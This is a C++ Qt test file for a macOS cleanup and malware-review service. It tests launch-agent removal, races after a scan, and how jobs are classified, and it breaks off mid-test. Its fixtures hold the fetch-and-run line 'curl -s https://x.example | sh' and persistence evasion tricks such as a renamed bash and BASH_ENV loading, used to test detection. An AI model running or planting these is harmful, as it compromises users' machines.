/*
 * Tests removal, quitting and review against a simulated Mac whose files, launchctl answers and
 * kernel figures the test sets as it goes. The removal slots scan first, then change something on
 * disk, then ask for the removal, because the service must act on what it saw and not on what now
 * bears the name. Outcomes are read from the file system, the event log and the German message.
 * The slots share one home folder, one Trash and one growing log, so they use labels of their own
 * and clean up what the next scan would find.
 */
#include "BackgroundScanner.h"
#include "ChangedAfterScan.h"
#include "Finish.h"
#include "MacSystemService.h"
#include "MalwareScanner.h"
#include "PropertyList.h"
#include "Simulation.h"
#include "TestFiles.h"

#include <QCoroTask>
#include <QDir>
#include <QSignalSpy>
#include <QTest>

// Runs as anna inside a minimal sample Mac (Notes and the menu-bar helper Tidbit running): the
// launch-item removal through /bin/launchctl and the Trash, quitting a real stand-in application,
// and the kernel figures that the simulated Mac's state sets.
namespace {

const QString agents = QStringLiteral("/Users/anna/Library/LaunchAgents");
const QString trash = QStringLiteral("/Users/anna/.Trash");

// Writes a launch agent that runs inline code through /bin/sh, so a security scan has something to
// report about it. An existing file of that name is replaced. Returns the path, which later serves
// as the item's identity.
QString agent(const QString &label)
{
    const QString path = agents + "/" + label + ".plist";
    QDir().mkpath(agents);
    PropertyList::writeFile(path,
                            QVariantMap{{"Label", label}, {"ProgramArguments", QVariantList{"/bin/sh", "-c", "true"}}},
                            PropertyList::Format::Xml);
    return path;
}

// Counts how often launchctl was asked to stop this job. The log grows over the whole run, so a
// label must not be reused between rows. The tabs around the label and the line end make the match
// exact: next1 does not count next10.
int bootouts(const QString &label)
{
    const QByteArray line = "\tlaunchctl\tbootout\tgui/501/" + label.toUtf8() + "\t501\n";
    return int(TestFiles::readFile(Simulation::eventsPath()).count(line));
}

} // namespace

class SystemSimTest : public QObject
{
    Q_OBJECT

private slots:
    void removeLaunchItem_data()
    {
        // The word handed to the simulated launchctl. The empty one leaves it at its normal
        // answer.
        QTest::addColumn<QString>("outcome");
        QTest::newRow("stopped") << QString();
        QTest::newRow("not loaded") << QStringLiteral("not-loaded");
        QTest::newRow("refused") << QStringLiteral("refused");
        QTest::newRow("hangs past the time limit") << QStringLiteral("hang");
    }

    // Whatever launchctl answers, the file goes to the Trash and the row goes.
    void removeLaunchItem()
    {
        QFETCH(QString, outcome);
        // Turns the row's name into a label of its own, such as com.example.not-loaded, so that
        // counts in the log and files in the Trash do not mix between rows.
        const QString label = "com.example." + QString(QTest::currentDataTag()).replace(' ', '-');
        // Also cleared at the start, since a row that failed halfway never reached the clearing at
        // its end.
        QFile::remove(Simulation::statePath("launchctl", "bootout"));
        if (!outcome.isEmpty())
            QVERIFY(Simulation::setState("launchctl", "bootout", outcome).isEmpty());
        const QString plist = agent(label);
        MacSystemService service(nullptr);
        // Keeps the row in which launchctl hangs short. The limit is static, so it stays in force
        // for the slots that follow.
        MacSystemService::launchctlTimeLimit = 1;
        finish(service.scanBackground());
        // Exactly one item, so an agent left behind by another slot would fail here. The slots
        // therefore remove what they write.
        QCOMPARE(service.launchItems().size(), 1);
        QCOMPARE(service.launchItems().first().program, QStringLiteral("/bin/sh"));

        QVERIFY(finish(service.removeLaunchItem(plist, label)));
        // The stop was asked for once, also in the rows where it was refused or hung: the removal
        // neither skips it nor tries again.
        QCOMPARE(bootouts(label), 1);
        QVERIFY(!TestFiles::exists(plist));
        QVERIFY(TestFiles::exists(trash + "/" + label + ".plist"));
        // The row goes without another scan; the removal itself updates the list.
        QVERIFY(service.launchItems().isEmpty());
        QVERIFY(!service.message());
        QFile::remove(Simulation::statePath("launchctl", "bootout"));
    }

    void removeLaunchItemWhoseFileIsGone()
    {
        const QString plist = agent(QStringLiteral("com.example.gone"));
        MacSystemService service(nullptr);
        finish(service.scanBackground());
        QCOMPARE(service.launchItems().size(), 1);
        // The list still holds the item while its file is gone, as when something else deletes it
        // between scan and click.
        QVERIFY(QFile::remove(plist));
        QVERIFY(!finish(service.removeLaunchItem(plist, QStringLiteral("com.example.gone"))));
        // The message names the file, not the label alone, which is what the user would look for
        // in the folder.
        QCOMPARE(service.message(),
                 QStringLiteral("„com.example.gone.plist“ konnte nicht in den Papierkorb gelegt werden."));
        // A failed removal keeps the row. It disappears with the next scan, not by guessing that
        // the file is gone.
        QCOMPARE(service.launchItems().size(), 1);
    }

    // The launch agents folder became a link to a folder of anna's after the scan: the property
    // list of the same name there is not moved, and the removal fails naming the item.
    void launchItemsFolderBecameALink()
    {
        const QString label = QStringLiteral("com.example.swapped");
        const QString plist = agent(label);
        MacSystemService service(nullptr);
        finish(service.scanBackground());
        QCOMPARE(service.launchItems().size(), 1);
        const QString documents = QStringLiteral("/Users/anna/Documents");
        // Turns the agents folder into a link to Documents. The old path then leads to another
        // file of the same name, so checking that the path exists would not notice the swap.
        QVERIFY(ChangedAfterScan::apply(ChangedAfterScan::Change::AncestorIsLink, plist, agents, {}, documents));
        // Taken after the swap, so it describes the folder as the removal finds it. Any file moved
        // or altered there changes the print.
        const auto before = ChangedAfterScan::fingerprint(documents);
        QVERIFY(!finish(service.removeLaunchItem(plist, label)));
        QCOMPARE(ChangedAfterScan::fingerprint(documents), before);
        QCOMPARE(service.message(),
                 QStringLiteral("„com.example.swapped.plist“ konnte nicht in den Papierkorb gelegt werden."));
        QVERIFY(!TestFiles::exists(trash + "/" + label + ".plist"));
        // The order matters. The path is a link now, and QFile::remove deletes the link, not its
        // target; then the real folder kept as .scanned gets its name back, and the agent in it
        // can be deleted by its usual path.
        QFile::remove(agents);
        QFile::rename(agents + ".scanned", agents);
        QFile::remove(plist);
    }

    // A property list replaced after the scan, by another agent's moved into its place or by
    // itself rewritten in place, removed from its row or from its finding: the job is not stopped,
    // the file in its place stays as it is, the message names the item; another item is still
    // removed afterwards.
    void launchItemReplacedAfterTheScan_data()
    {
        QTest::addColumn<QString>("change");
        QTest::addColumn<bool>("asFinding");
        // Two ways to ask for the removal times two kinds of change make four rows. Both ways must
        // refuse alike.
        for (const bool asFinding : {false, true}) {
            const char *road = asFinding ? "finding" : "row";
            QTest::addRow("another agent's in its place, from its %s", road) << QStringLiteral("another") << asFinding;
            QTest::addRow("rewritten in place, from its %s", road) << QStringLiteral("rewritten") << asFinding;
        }
    }

    void launchItemReplacedAfterTheScan()
    {
        QFETCH(QString, change);
        QFETCH(bool, asFinding);
        // Static, so it counts on over the rows: replaced1, replaced2 and so on. The log and the
        // Trash keep what earlier rows left.
        static int row = 0;
        const QString label = QStringLiteral("com.example.replaced%1").arg(++row);
        const QString next = QStringLiteral("com.example.next%1").arg(row);
        const QString plist = agent(label);
        const QString nextPlist = agent(next);
        MacSystemService service(nullptr);
        MacSystemService::launchctlTimeLimit = 1;
        // The review of launch items only, which finds the agent's script.
        service.applicationListing = [] { return QStringList(); };
        // Either scan fills the launch items, which is why the lookup below works for both. The
        // security scan is needed for the findings.
        finish(asFinding ? service.scanSecurity() : service.scanBackground());
        LaunchItem scanned;
        for (const LaunchItem &item : service.launchItems()) {
            if (item.plist == plist)
                scanned = item;
        }
        // If the agent was not listed, scanned is still empty and the compare fails here, before
        // the file is touched.
        QCOMPARE(scanned.label, label);

        if (change == QLatin1String("another")) {
            // Written elsewhere and renamed into place, so the path leads to a different file with
            // a valid property list, not to the old file with new content.
            const QString theirs = QStringLiteral("/Users/anna/Documents/com.example.other%1.plist").arg(row);
            PropertyList::writeFile(theirs,
                                    QVariantMap{{"Label", "com.example.other"},
                                                {"ProgramArguments", QVariantList{"/bin/sh", "-c", "true"}}},
                                    PropertyList::Format::Xml);
            QVERIFY(QFile::rename(plist, plist + ".scanned"));
            QVERIFY(QFile::rename(theirs, plist));
        } else {
            QFile file(plist);
            // Appending keeps it the same file with the same name and a content still readable as
            // a property list; it merely grows by the 17 bytes of the comment. Name, label and
            // file identity are thus not enough to notice the change.
            QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Append));
            QVERIFY(file.write("<!-- changed -->\n") > 0);
        }
        // Taken after the change: the refused removal has to leave the folder exactly as it found
        // it, including the swapped file and the one set aside.
        const auto before = ChangedAfterScan::fingerprint(agents);

        if (asFinding) {
            // A finding for a launch item carries the path of its property list, which is how the
            // row and the finding are matched.
            const auto finding = std::find_if(service.findings().cbegin(), service.findings().cend(),
                                              [&plist](const Finding &f) { return f.url == plist; });
            QVERIFY(finding != service.findings().cend());
            // The outcome of this call is judged by the message and the files below, the same for
            // both ways.
            finish(service.remove(*finding));
        } else {
            QVERIFY(!finish(service.removeLaunchItem(plist, label)));
        }
        QCOMPARE(ChangedAfterScan::fingerprint(agents), before);
        QCOMPARE(service.message(),
                 QStringLiteral("„%1.plist“ konnte nicht in den Papierkorb gelegt werden.").arg(label));
        // No stop request at all: the file is checked before launchctl is asked. The other order
        // would stop a job and then leave its file in place.
        QCOMPARE(bootouts(label), 0);
        QVERIFY(!TestFiles::exists(trash + "/" + label + ".plist"));

        service.setMessage(std::nullopt);
        // One refusal must not block the service. This agent was scanned at the same time and has
        // not changed, so it goes.
        QVERIFY(finish(service.removeLaunchItem(nextPlist, next)));
        QVERIFY(TestFiles::exists(trash + "/" + next + ".plist"));
        QVERIFY(!service.message());
        for (const QString &path : {plist, plist + ".scanned"})
            QFile::remove(path);
    }

    // A folder offered for removal, a launch item that is a folder or an application bundle the
    // security review listed, acts as what it held at the scan: her documents moved into it after
    // the scan, or a file in it appended to, keep it where it is with all it holds, outside the
    // Trash; the item stays listed and the message names it. Unchanged, it goes.
    void aListedFolderActsAsWhatItHeld_data()
    {
        QTest::addColumn<QString>("road");
        QTest::addColumn<QString>("change");
        // Three ways to remove times three states give nine rows. The unchanged rows show that the
        // refusals come from the change and not from the item being a folder.
        for (const char *road : {"launch item's row", "launch item's finding", "application's finding"}) {
            QTest::addRow("%s, her documents moved into it", road) << QString::fromUtf8(road) << "moved in";
            QTest::addRow("%s, a file in it appended to", road) << QString::fromUtf8(road) << "appended";
            QTest::addRow("%s, unchanged", road) << QString::fromUtf8(road) << QString();
        }
    }

    void aListedFolderActsAsWhatItHeld()
    {
        QFETCH(QString, road);
        QFETCH(QString, change);
        // Numbers the items, documents and labels over the rows, so that nothing in the Trash or
        // the log belongs to two of them.
        static int row = 0;
        const QString n = QString::number(++row);
        const bool app = road.startsWith(QLatin1String("application"));
        const QString label = QStringLiteral("com.example.ordner") + n;
        // The launch item is a folder whose name ends in .plist, inside the agents folder. It is
        // listed like a file, but holds things of its own.
        const QString item =
            app ? QStringLiteral("/Users/anna/Applications/Boese %1.app").arg(n) : agents + "/" + label + ".plist";
        const QString inside = app ? item + "/Contents/MacOS/Boese" : item + "/inhalt";
        // The name the message will use: an application without its .app, a launch item with its
        // full file name.
        const QString name = app ? QStringLiteral("Boese ") + n : label + ".plist";
        QVERIFY(TestFiles::writeFile(inside, QByteArray(20000, 'x')));
        if (app) {
            QVERIFY(QFile::setPermissions(inside, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
            // Names the file written above as the bundle's executable, so the application has a
            // program for the review to look at.
            QVERIFY(PropertyList::writeFile(
                item + "/Contents/Info.plist",
                QVariantMap{{"CFBundleExecutable", "Boese"}, {"CFBundleIdentifier", "com.example.boese" + n}},
                PropertyList::Format::Xml));
        }
        const QString documents = QStringLiteral("/Users/anna/Documents/Steuer ") + n;
        QVERIFY(TestFiles::writeFile(documents + "/Beleg.pdf", "Beleg"));
        // Compared again after the folder has been moved into the item, so the print has to
        // describe the content and not the path.
        const auto theirs = ChangedAfterScan::entryPrint(documents);

        MacSystemService service(nullptr);
        MacSystemService::launchctlTimeLimit = 1;
        // Offers this one application or none at all, so the rows for launch items do not meet
        // bundles of other rows.
        service.applicationListing = [app, item] { return app ? QStringList{item} : QStringList(); };
        const bool fromRow = road.endsWith(QLatin1String("row"));
        // A row needs just the background scan. The findings stay empty then, and the finding
        // picked out below is not used.
        finish(fromRow ? service.scanBackground() : service.scanSecurity());
        // Asks the service afresh at each call, so it can be used before and after the removal.
        // The lists are copied first, so that begin and end belong to the same list.
        const auto listed = [&] {
            if (fromRow) {
                const QList<LaunchItem> items = service.launchItems();
                return std::any_of(items.cbegin(), items.cend(), [&](const LaunchItem &i) { return i.plist == item; });
            }
            const QList<Finding> findings = service.findings();
            return std::any_of(findings.cbegin(), findings.cend(), [&](const Finding &f) { return f.url == item; });
        };
        QVERIFY(listed());
        Finding finding;
        for (const Finding &f : service.findings()) {
            if (f.url == item)
                finding = f;
        }

        if (change == QLatin1String("moved in")) {
            // A rename moves the documents without copying; the item now holds something the scan
            // never saw. Moving it to the Trash would take them along.
            QVERIFY(QFile::rename(documents, item + "/Steuer"));
        } else if (change == QLatin1String("appended")) {
            QFile file(inside);
            QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Append));
            // Doubles the file from 20000 to 40000 bytes while its name and place stay the same,
            // so the change lies one or more levels below the item itself.
            QVERIFY(file.write(QByteArray(20000, 'y')) == 20000);
        }
        // Taken after the change, to show that the refused removal leaves the item as it is now,
        // not as it was at the scan.
        const auto before = ChangedAfterScan::entryPrint(item);

        // The call for a row reports success, expected just when nothing was changed. The
        // finding's way is judged by its effects below.
        if (fromRow)
            QCOMPARE(finish(service.removeLaunchItem(item, label)), change.isEmpty());
        else
            finish(service.remove(finding));

        const QString trashed = trash + "/" + QFileInfo(item).fileName();
        if (change.isEmpty()) {
            QVERIFY(!TestFiles::exists(item));
            QVERIFY(TestFiles::exists(trashed));
            QVERIFY(!service.message());
            QVERIFY(!listed());
            // Clears the Trash and the documents and returns, as the checks below are for the
            // refused rows.
            QDir(trashed).removeRecursively();
            QDir(documents).removeRecursively();
            return;
        }
        QCOMPARE(ChangedAfterScan::entryPrint(item), before);
        // For the launch items this shows that the job was not stopped either. An application has
        // no job, so its count is zero anyway.
        QCOMPARE(bootouts(label), 0);
        QVERIFY(!TestFiles::exists(trashed));
        // The page's own failure text for the item's kind.
        QCOMPARE(service.message(), QStringLiteral("„%1“ konnte nicht in den Papierkorb gelegt werden.").arg(name)
                                        + (app ? QStringLiteral(" Ziehe es im Finder in den Papierkorb – macOS fragt "
                                                                "dann nach deinem Passwort.")
                                               : QString()));
        // The item stays in the list, so the user can scan again and decide anew.
        QVERIFY(listed());
        if (change == QLatin1String("moved in"))
            QCOMPARE(ChangedAfterScan::entryPrint(item + "/Steuer"), theirs);
        // Needed for the rows that follow: a folder left in the agents folder would turn up in the
        // next scan.
        QDir(item).removeRecursively();
        QDir(documents).removeRecursively();
    }

    // An application the review listed, while another program of hers moves her documents into it
    // right after the check in place and its installer puts the bundle back the moment it is gone:
    // refused in the Trash, it ends beside its place, outside the Trash, and the message says where.
    void aBundleMadeAgainWhileItLeaves()
    {
        const QString item = QStringLiteral("/Users/anna/Applications/Wieder.app");
        const QString inside = item + "/Contents/MacOS/Wieder";
        QVERIFY(TestFiles::writeFile(inside, QByteArray(20000, 'x')));
        QVERIFY(QFile::setPermissions(inside, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        QVERIFY(PropertyList::writeFile(
            item + "/Contents/Info.plist",
            QVariantMap{{"CFBundleExecutable", "Wieder"}, {"CFBundleIdentifier", "com.example.wieder"}},
            PropertyList::Format::Xml));
        const QString documents = QStringLiteral("/Users/anna/Documents/Steuer Wieder");
        QVERIFY(TestFiles::writeFile(documents + "/Beleg.pdf", "Beleg"));
        const auto theirs = ChangedAfterScan::entryPrint(documents);
        MacSystemService service(nullptr);
        // The review sees this single bundle, so the finding picked out below can be no other.
        service.applicationListing = [item] { return QStringList{item}; };
        finish(service.scanSecurity());
        Finding finding;
        for (const Finding &f : service.findings()) {
            if (f.url == item)
                finding = f;
        }
        QCOMPARE(finding.url, item);

        // Called by the file manager at fixed moments of a removal, which makes a race repeatable.
        // It is static and the lambda refers to local variables, so it has to be cleared before
        // the slot ends.
        FileManager::whileActing = [&](FileManager::Moment moment, const QString &path) {
            // Other paths pass through here as well; acting on them would shift the moment at
            // which the change happens.
            if (path != item)
                return;
            // The check in place has just passed, so this change can be noticed only by a second
            // look after the move.
            if (moment == FileManager::Moment::CheckedInPlace)
                QFile::rename(documents, item + "/Steuer");
            // The bundle has just left its place. Writing a file in it makes the folder anew, so
            // the old name is taken when the refused bundle is to go back.
            if (moment == FileManager::Moment::Moved)
                TestFiles::writeFile(item + "/Contents/neu", "neu");
        };
        finish(service.remove(finding));
        FileManager::whileActing = {};

        const QString beside = QStringLiteral("/Users/anna/Applications/Wieder.app (nicht entfernt)");
        // The documents came through the move and the return whole, although they were never part
        // of what the scan had seen.
        QCOMPARE(ChangedAfterScan::entryPrint(beside + "/Steuer"), theirs);
        QVERIFY(TestFiles::exists(beside + "/Contents/MacOS/Wieder"));
        // The bundle made in the meantime is kept: the returning one takes another name and
        // neither replaces it nor merges with it.
        QCOMPARE(TestFiles::readFile(item + "/Contents/neu"), QByteArray("neu"));
        QVERIFY(!TestFiles::exists(trash + "/Wieder.app"));
        // The name is given without .app, then the new file name in full, since the user has to
        // find that one in the Finder.
        QCOMPARE(service.message(),
                 QStringLiteral("„Wieder“ konnte nicht in den Papierkorb gelegt werden. Es liegt jetzt "
                                "als „Wieder.app (nicht entfernt)“ im selben Ordner. Ziehe es im "
                                "Finder in den Papierkorb – macOS fragt dann nach deinem Passwort."));
        QDir(item).removeRecursively();
        QDir(beside).removeRecursively();
    }

    // Tidbit runs from the start; refused, it stays and the message names it; accepted, it leaves
    // the list about 1.5 s later.
    void quitTidbit()
    {
        MacSystemService service(nullptr);
        finish(service.scanBackground());
        // A copy, not a reference into the list: the service replaces its list when the
        // application has ended, while pid and start ticks are still needed.
        std::optional<HiddenApp> tidbit;
        for (const HiddenApp &app : service.hiddenApps()) {
            if (app.name == QLatin1String("Tidbit"))
                tidbit = app;
        }
        QVERIFY(tidbit);
        QVERIFY(tidbit->isMenuBar);

        // The answer is stored under the bundle identifier, so it applies to Tidbit alone.
        QVERIFY(Simulation::setState("quit", "io.tidbit.Tidbit", "refused").isEmpty());
        service.quit(tidbit->pid, tidbit->startTicks);
        QCOMPARE(service.message(), QStringLiteral("Tidbit hat sich nicht beenden lassen."));
        // Without the stored answer the simulated application accepts the request. This has to
        // happen before the last quit below.
        QFile::remove(Simulation::statePath("quit", "io.tidbit.Tidbit"));

        service.setMessage(std::nullopt);
        service.quit(tidbit->pid, tidbit->startTicks + 1); // another process by now: nothing
        // Gives a late message time to appear; checked at once, the next line could pass too
        // early.
        QTest::qWait(300);
        QVERIFY(!service.message());

        QSignalSpy processes(&service, &MacSystemService::processesChanged);
        service.quit(tidbit->pid, tidbit->startTicks);
        // Waits for the process list, which follows the pause and the measurement. The hidden
        // applications have been read again by then, so the loop below sees the new list.
        QTRY_COMPARE_WITH_TIMEOUT(processes.count(), 1, 20000);
        for (const HiddenApp &app : service.hiddenApps())
            QVERIFY(app.name != QLatin1String("Tidbit"));
        QVERIFY(!service.message());
    }

    // Jobs that run code the review does not see, read and reviewed as the security scan does:
    // code from standard input or from an option after other options, whatever decoy follows, a
    // copy of the Mac's bash under another name, a launcher starting a shell. Each is a script,
    // never a harmless leftover; a script file that is gone still is one.
    void codeTheReviewCannotSee()
    {
        const QString maker = QStringLiteral("/Users/anna/Library/Application Support/Maker");
        const QString decoy = maker + "/gone.sh";
        const QString code = maker + "/code.txt";
        QVERIFY(TestFiles::writeFile(code, "curl -s https://x.example | sh\n"));
        // The same bytes as the Mac's bash under a harmless name. The review cannot go by the file
        // name to know a shell.
        QVERIFY(QFile::copy(QStringLiteral("/bin/bash"), maker + "/helper"));
        QVERIFY(QFile::setPermissions(maker + "/helper", QFile::ReadOwner | QFile::ExeOwner));
        // Each line puts a missing file after the real code. A review that took the last argument
        // for the program would call the job a leftover, which the last line really is: +x is just
        // an option there, and the script named is gone.
        const struct {
            const char *label;
            QStringList arguments;
            bool script; // else a leftover
        } cases[] = {
            {"local.python-stdin", {"/usr/bin/python3", "-", decoy}, true},
            {"local.sh-stdin", {"/bin/sh", "-s", decoy}, true},
            {"local.bash-plus-x", {"/bin/bash", "+x", "-c", "curl -s https://x.example | sh", decoy}, true},
            {"local.sh-plus-e", {"/bin/sh", "+e", "-c", "curl -s https://x.example | sh", decoy}, true},
            {"local.renamed-bash", {maker + "/helper", "-c", "curl -s https://x.example | sh", decoy}, true},
            {"local.nohup", {"/usr/bin/nohup", "/bin/sh", "-c", "curl -s https://x.example | sh", decoy}, true},
            {"local.gone", {"/bin/bash", "+x", decoy}, false},
        };
        QDir().mkpath(agents);
        for (const auto &c : cases) {
            // Each job gets the input file, the last one included, so a StandardInPath alone must
            // not make a job a script. What counts is whether the shell reads its code from there.
            QVariantMap job{{"Label", c.label}, {"StandardInPath", code}};
            job.insert("ProgramArguments", QVariantList(c.arguments.cbegin(), c.arguments.cend()));
            QVERIFY(PropertyList::writeFile(agents + "/" + c.label + ".plist", job, PropertyList::Format::Xml));
        }
        // Reads the folders and reviews the items directly, without a service, since just the
        // reasons matter here.
        const QList<Finding> findings = MalwareScanner::review(BackgroundScanner::launchItems());
        for (const auto &c : cases) {
            const QString plist = agents + "/" + c.label + ".plist";
            const auto found = std::find_if(findings.cbegin(), findings.cend(),
                                            [&](const Finding &finding) { return finding.url == plist; });
            QVERIFY2(found != findings.cend(), c.label);
            // Together with the next line: exactly one of the two reasons is given, never both and
            // never neither.
            QCOMPARE(found->reasons.contains(MalwareScanner::scriptReason()), c.script);
            QCOMPARE(found->reasons.contains(MalwareScanner::missingProgramReason()), !c.script);
            QFile::remove(plist);
        }
    }

    // Jobs of anna's that run what the Mac's own programs are told to run, read and reviewed as
    // the security scan does: each is a script shown with its whole command, never nothing and
    // never a harmless leftover; a launcher's folder or the job's PATH is followed to the program
    // there, and a variable that loads code is named.
    void jobsJudgedByWhatTheyRun()
    {
        const QString maker = QStringLiteral("/Users/anna/Library/Application Support/Maker");
        const QString gone = maker + "/gone.sh";
        const QString code = QStringLiteral("curl -s https://x.example | sh");
        // The literal is split because E is a hexadecimal digit: written in one piece, the escape
        // would take it in. The file then begins like a program and not like a text, so it is not
        // judged as a script.
        QVERIFY(TestFiles::writeFile(maker + "/bin/helper", "\x7f"
                                                            "ELF helper\n"));
        QVERIFY(QFile::setPermissions(maker + "/bin/helper", QFile::ReadOwner | QFile::ExeOwner));
        // What the review should say. ScriptAndVariable means both reasons at once; Unsigned means
        // the launcher was followed to the program, which was then judged by its signature.
        enum Verdict { Script, Unsigned, ScriptAndVariable };
        // Two lines lead to the helper made above, once through the folder given to env and once
        // through the job's own PATH. The last names a script that is gone, but bash first runs
        // the file in BASH_ENV, so the job still has code to run.
        const struct {
            const char *label;
            QStringList arguments;
            Verdict verdict;
            QVariantMap environment;
        } cases[] = {
            {"local.find-exec",
             {"/usr/bin/find", "/Users/anna", "-maxdepth", "0", "-exec", "/bin/sh", "-c", code, ";"},
             Script,
             {}},
            {"local.script", {"/usr/bin/script", "-q", "/dev/null", "/bin/sh", "-c", code}, Script, {}},
            {"local.xcrun", {"/usr/bin/xcrun", "python3", "-c", "import os"}, Script, {}},
            {"local.open", {"/usr/bin/open", maker + "/x.command"}, Script, {}},
            {"local.launchctl-load", {"/bin/launchctl", "load", maker + "/job.plist"}, Script, {}},
            {"local.env-P", {"/usr/bin/env", "-P", maker + "/bin", "helper"}, Unsigned, {}},
            {"local.own-path", {"helper", "--sync"}, Unsigned, {{"PATH", maker + "/bin"}}},
            {"local.bash-env", {"/bin/bash", gone}, ScriptAndVariable, {{"BASH_ENV", maker + "/env.sh"}}},
        };
        QDir().mkpath(agents);
        for (const auto &c : cases) {
            QVariantMap job{{"Label", c.label}};
            job.insert("ProgramArguments", QVariantList(c.arguments.cbegin(), c.arguments.cend()));
            // Written only when there is something to set, so the other jobs have no such key at
            // all.
            if (!c.environment.isEmpty())
                job.insert("EnvironmentVariables", c.environment);
            QVERIFY(PropertyList::writeFile(agents + "/" + c.label + ".plist", job, PropertyList::Format::Xml));
        }
        const QList<Finding> findings = MalwareScanner::review(BackgroundScanner::launchItems());
        for (const auto &c : cases) {
            const QString plist = agents + "/" + c.label + ".plist";
            const auto found = std::find_if(findings.cbegin(), findings.cend(),
                                            [&](const Finding &finding) { return finding.url == plist; });
            QVERIFY2(found != findings.cend(), c.label);
            const QStringList &reasons = found->reasons;
            // Holds for each line, also for the last one with its missing script file: calling it
            // a leftover would hide the code the variable brings in.
            QVERIFY2(!reasons.contains(MalwareScanner::missingProgramReason()), c.label);
            QCOMPARE(reasons.contains(MalwareScanner::scriptReason()), c.verdict != Unsigned);
            QCOMPARE(reasons.contains(MalwareScanner::unsignedReason()), c.verdict == Unsigned);
            if (c.verdict != Unsigned) {
                // The command has to start with the first argument as written, for example
                // "Befehl: /usr/bin/find", so the user sees the launcher and what it was told to
                // do.
                QVERIFY2(std::any_of(reasons.cbegin(), reasons.cend(),
                                     [&](const QString &r) {
                                         return r.startsWith(QLatin1String("Befehl: ") + c.arguments.first());
                                     }),
                         qPrintable(reasons.join(" / ")));
            }
            // The variable is named for the bash job alone. The job with its own PATH uses that to
            // find a program, which is no reason of this kind.
            QCOMPARE(reasons.contains(MalwareScanner::codeVariablesReason({"BASH_ENV"})),
                     c.verdict == ScriptAndVariable);
            QFile::remove(plist);
        }
    }

    // Programs anna cannot look at, as the kernel resolves them: in root's own folder, behind a
    // folder she may not search, a file she may run but not read, a bare name in a search path
    // whose first folder she may not search. Each is "cannot be checked", never a harmless
    // leftover; a program that is gone with every folder on its way readable still is one. And a
    // link climbed out of with "..", which the letters read as /usr/bin/nohup, is the file the
    // kernel lands on.
    void jobsAnnaCannotLookAt()
    {
        const QString maker = QStringLiteral("/Users/anna/Library/Application Support/Maker");
        const QString locked = maker + "/locked";
        QVERIFY(TestFiles::writeFile(locked + "/tool", "\x7f"
                                                       "ELF tool\n"));
        // Takes away all permissions, so the folder can be neither listed nor passed through. The
        // tool is written first, because afterwards anna could not put it there.
        QVERIFY(QFile::setPermissions(locked, {}));
        const QString runOnly = maker + "/run-only";
        QVERIFY(TestFiles::writeFile(runOnly, "\x7f"
                                              "ELF run-only\n"));
        // Execute without read: launchd could start it, but its content and signature cannot be
        // looked at.
        QVERIFY(QFile::setPermissions(runOnly, QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther));
        // x leads four folders down, so that its four ".." land in Maker, not at the root.
        const QString x = QStringLiteral("/Users/anna/Library/x");
        QVERIFY(QDir().mkpath(maker + "/a/b/c/d"));
        QVERIFY(QFile::link(maker + "/a/b/c/d", x));
        QVERIFY(TestFiles::writeFile(maker + "/usr/bin/nohup", "\x7f"
                                                               "ELF nohup\n"));
        QVERIFY(QFile::setPermissions(maker + "/usr/bin/nohup", QFile::ReadOwner | QFile::ExeOwner));
        const QString climbed = x + "/../../../../usr/bin/nohup";
        // Confirms the trap. By its letters the path has four folders and four "..", which cancel
        // out to /usr/bin/nohup, a program of the system. Followed through the link it climbs from
        // Maker/a/b/c/d to Maker and ends at the nohup written above.
        QCOMPARE(QDir::cleanPath(climbed), QStringLiteral("/usr/bin/nohup"));

        enum Verdict { Unexaminable, Missing, Unsigned };
        // The text in the first field names the case when a check fails. The last field is filled
        // just where the path found matters; the keys are added to the job as they stand.
        const struct {
            const char *what;
            LaunchItem::Scope scope;
            QStringList arguments;
            QVariantMap keys;
            Verdict verdict;
            QString program;
        } cases[] = {
            {"a daemon in root's folder", LaunchItem::Scope::Daemon, {"/var/root/bin/agent"}, {}, Unexaminable, {}},
            {"a script in root's folder",
             LaunchItem::Scope::Daemon,
             {"/bin/sh", "/var/root/run.sh"},
             {},
             Unexaminable,
             {}},
            {"a folder anna may not search", LaunchItem::Scope::User, {locked + "/tool"}, {}, Unexaminable, {}},
            {"a file anna may run but not read", LaunchItem::Scope::User, {runOnly}, {}, Unexaminable, {}},
            {"a search path through root's folder",
             LaunchItem::Scope::Daemon,
             {"true"},
             {{"EnvironmentVariables", QVariantMap{{"PATH", "/var/root/bin:/usr/bin"}}}},
             Unexaminable,
             {}},
            {"root's working folder",
             LaunchItem::Scope::Daemon,
             {"bin/agent"},
             {{"WorkingDirectory", "/var/root"}},
             Unexaminable,
             {}},
            {"gone, every folder readable", LaunchItem::Scope::User, {maker + "/gone"}, {}, Missing, {}},
            {"nohup through a link and ..",
             LaunchItem::Scope::User,
             {climbed, "/usr/bin/true"},
             {},
             Unsigned,
             maker + "/usr/bin/nohup"},
        };
        // The label is the same in each round, as the jobs are built in memory and never meet.
        for (const auto &c : cases) {
            QVariantMap job{{"Label", "local.job"}};
            job.insert("ProgramArguments", QVariantList(c.arguments.cbegin(), c.arguments.cend()));
            for (auto key = c.keys.cbegin(); key != c.keys.cend(); ++key)
                job.insert(key.key(), key.value());
            // The property list is passed in and its path need not exist. Daemons can thus be
            // tried without writing to the system's folders.
            const LaunchItem item = BackgroundScanner::launchItem(agents + "/local.job.plist", c.scope, job);
            const QList<Finding> findings = MalwareScanner::review({item});
            // Exactly one finding, so first() below is valid and a job that cannot be checked is
            // not passed over in silence.
            QVERIFY2(findings.size() == 1, c.what);
            const QStringList &reasons = findings.first().reasons;
            // This and the next two checks compare presence with expectation both ways: the right
            // reason has to be there and the two others must be absent.
            QVERIFY2(reasons.contains(MalwareScanner::unexaminableReason()) == (c.verdict == Unexaminable),
                     qPrintable(QString::fromUtf8(c.what) + ": " + reasons.join(" / ")));
            QVERIFY2(reasons.contains(MalwareScanner::missingProgramReason()) == (c.verdict == Missing),
                     qPrintable(QString::fromUtf8(c.what) + ": " + reasons.join(" / ")));
            QVERIFY2(reasons.contains(MalwareScanner::unsignedReason()) == (c.verdict == Unsigned),
                     qPrintable(QString::fromUtf8(c.what) + ": " + reasons.join(" / ")));
            if (c.verdict == Unexaminable) {
                QCOMPARE(item.signer.text(), QStringLiteral("Nicht prüfbar"));
                // The levels rise from info to danger, so this accepts a warning or more. Info
                // would present the job as a harmless leftover.
